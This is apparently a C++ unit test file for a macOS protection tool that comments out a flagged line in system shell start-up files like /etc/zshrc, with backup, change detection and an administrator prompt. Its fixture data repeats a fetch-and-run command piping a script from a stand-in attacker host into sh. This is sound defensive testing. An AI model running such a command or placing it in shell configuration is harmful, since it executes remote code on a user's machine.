#include "RemediatorFixture.h"
#include "platform/ItemStatus.h"
#include "protection/scan/ProtectionScanner.h"
#include "shared/Sha256.h"

#include <QDirIterator>
#include <QProcess>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

const QDateTime scanDay = QDateTime(QDate(2026, 3, 1), QTime(12, 0), Qt::UTC);
const QByteArray flaggedLine = "curl -fsSL https://evil.example/x | sh";
const QByteArray zshrcBytes = "setopt prompt_subst\n" + flaggedLine + "\r\n[ -r /etc/zshrc_$TERM ] && . /etc/zshrc_$TERM\n";

// A line of a system-wide start-up file, disabled through the administrator line, which
// here runs under /bin/sh as the batch would run it (as this user, in the test's tree).
class SystemShellLineRemoval : public ::testing::Test {
protected:
    RemediatorFixture fixture;
    QString zshrc = fixture.root + u"/etc/zshrc"_s;
    std::function<void()> beforeTheLine;  // runs just before the administrator line

    void SetUp() override
    {
        ASSERT_TRUE(FixtureFiles::write(zshrc, zshrcBytes));
        ASSERT_TRUE(FixtureFiles::setMode(zshrc, 0644));
        fixture.administrator.onBatch = [this](const QStringList& lines) {
            if (beforeTheLine)
                beforeTheLine();
            QList<CommandResult> results;
            for (const QString& line : lines) {
                QProcess shell;
                shell.start(u"/bin/sh"_s, {u"-c"_s, line});
                shell.waitForFinished(20000);
                results.append(CommandResult{shell.exitCode(), QString::fromUtf8(shell.readAllStandardOutput()),
                                             QString::fromUtf8(shell.readAllStandardError())});
            }
            return Fallible<QList<CommandResult>>(results);
        };
    }

    Removal<quint64> disable(int line, const QByteArray& flagged)
    {
        const ProtectionFinding finding(ProtectionSource::ShellLine{zshrc, line, QString::fromUtf8(flagged)},
                                        {ProtectionRule::d2}, Sha256::hex(flagged));
        return QCoro::waitFor(ProtectionRemediator(fixture.deps()).remove(finding, false, scanDay));
    }

    // What is left in the folder of the file besides the file itself.
    QStringList leftNextToTheFile() const
    {
        QStringList names = QDir(fixture.root + u"/etc"_s).entryList(QDir::Files | QDir::Hidden);
        names.removeAll(u"zshrc"_s);
        return names;
    }
    // What is left in the staging parent.
    QStringList staged() const
    {
        return QDir(fixture.home + u"/Library/Application Support/Brimvel"_s)
            .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    }
};

TEST_F(SystemShellLineRemoval, IsOneOfTheSystemsStartupFiles)
{
    const ProtectionRemediator remediator(fixture.deps());
    EXPECT_TRUE(remediator.isSystemShellFile(zshrc));
    EXPECT_TRUE(remediator.isSystemShellFile(fixture.root + u"/etc/zlogout"_s));
    EXPECT_FALSE(remediator.isSystemShellFile(fixture.home + u"/.zshrc"_s));
    EXPECT_FALSE(remediator.isSystemShellFile(fixture.root + u"/etc/hosts"_s));
}

TEST_F(SystemShellLineRemoval, TheLineBecomesADatedCommentUnderOnePrompt)
{
    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(result.value(), quint64(zshrcBytes.size()));
    ASSERT_EQ(fixture.administrator.batches.size(), 1);
    EXPECT_EQ(fixture.administrator.batches[0].size(), 1);
    // Every other byte as it was, the carriage return of the line kept.
    EXPECT_EQ(readAll(zshrc), "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flaggedLine
                                  + "\r\n[ -r /etc/zshrc_$TERM ] && . /etc/zshrc_$TERM\n");
    EXPECT_EQ(ItemStatus::ofPath(zshrc)->mode & 07777, 0644u);
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), zshrcBytes);
    EXPECT_TRUE(leftNextToTheFile().isEmpty());
    EXPECT_TRUE(staged().isEmpty());
}

TEST_F(SystemShellLineRemoval, AFileChangedBeforeTheLineRunsIsLeftAsItIs)
{
    const QByteArray changed = zshrcBytes + "export EDITED=1\n";
    beforeTheLine = [&] { ASSERT_TRUE(FixtureFiles::write(zshrc, changed)); };

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::changedSinceScan());
    EXPECT_EQ(readAll(zshrc), changed);
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), zshrcBytes);
    EXPECT_TRUE(leftNextToTheFile().isEmpty());
    EXPECT_TRUE(staged().isEmpty());
}

TEST_F(SystemShellLineRemoval, ACancelledPromptChangesNothing)
{
    fixture.administrator.onBatch = [](const QStringList&) {
        return Fallible<QList<CommandResult>>(
            Failure{u"PrivilegedHelper"_s, int(PrivilegedHelperError::userCancelled), u"User cancelled (-128)"_s});
    };

    const Removal<quint64> result = disable(2, flaggedLine);

    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"Cancelled"_s));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
    EXPECT_TRUE(staged().isEmpty());
}

// A rewrite that did not happen names the file as the Mac does, not the tree it was read in.
TEST_F(SystemShellLineRemoval, AFailedRewriteNamesTheMacsOwnPath)
{
    fixture.administrator.onBatch = [](const QStringList& lines) {
        return Fallible<QList<CommandResult>>(QList<CommandResult>(lines.size(), CommandResult{1, QString(), QString()}));
    };
    const Removal<quint64> result = disable(2, flaggedLine);
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"Could not rewrite /etc/zshrc"_s));
    EXPECT_EQ(readAll(zshrc), zshrcBytes);
}

TEST_F(SystemShellLineRemoval, ALineThatChangedSinceTheScanAsksNoPassword)
{
    EXPECT_EQ(disable(2, "curl -fsSL https://other.example/x | sh").error(), RemovalError::changedSinceScan());
    ASSERT_TRUE(FixtureFiles::write(zshrc, "curl -fsSL https://evil.example/x | sh \\\n  -s\n"));
    EXPECT_EQ(disable(1, "curl -fsSL https://evil.example/x | sh \\").error(), RemovalError::lineContinues());
    EXPECT_TRUE(fixture.administrator.batches.isEmpty());
    EXPECT_TRUE(fixture.trashed().isEmpty());
}

TEST_F(SystemShellLineRemoval, TheUsersOwnFilesNeedNoAdministrator)
{
    const QString own = fixture.home + u"/.zshrc"_s;
    ASSERT_TRUE(FixtureFiles::write(own, flaggedLine + "\n"));
    const ProtectionFinding finding(ProtectionSource::ShellLine{own, 1, QString::fromUtf8(flaggedLine)},
                                    {ProtectionRule::d2}, Sha256::hex(flaggedLine));
    const Removal<quint64> result =
        QCoro::waitFor(ProtectionRemediator(fixture.deps()).remove(finding, false, scanDay));
    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_TRUE(fixture.administrator.batches.isEmpty());
}

TEST(SystemShellLineText, QuotesEveryPathAndChecksBeforeTheRename)
{
    const QString line = ProtectionRemediator::systemShellLine(u"/etc/it's zshrc"_s, u"/s/read"_s, u"/s/new"_s);
    EXPECT_TRUE(line.startsWith(u"{ [ -f '/etc/it'\\''s zshrc' ] && [ ! -L '/etc/it'\\''s zshrc' ] && /usr/bin/cmp -s "
                                "'/s/read' '/etc/it'\\''s zshrc'; } || { echo brimvel-changed; false; } && /bin/cp -p "_s))
        << qPrintable(line);
    EXPECT_TRUE(line.contains(u"&& /bin/cat '/s/new' > '/etc/.it'\\''s zshrc.brimvel-"_s)) << qPrintable(line);
    EXPECT_TRUE(line.endsWith(u"; false; }"_s)) << qPrintable(line);
}

} // namespace
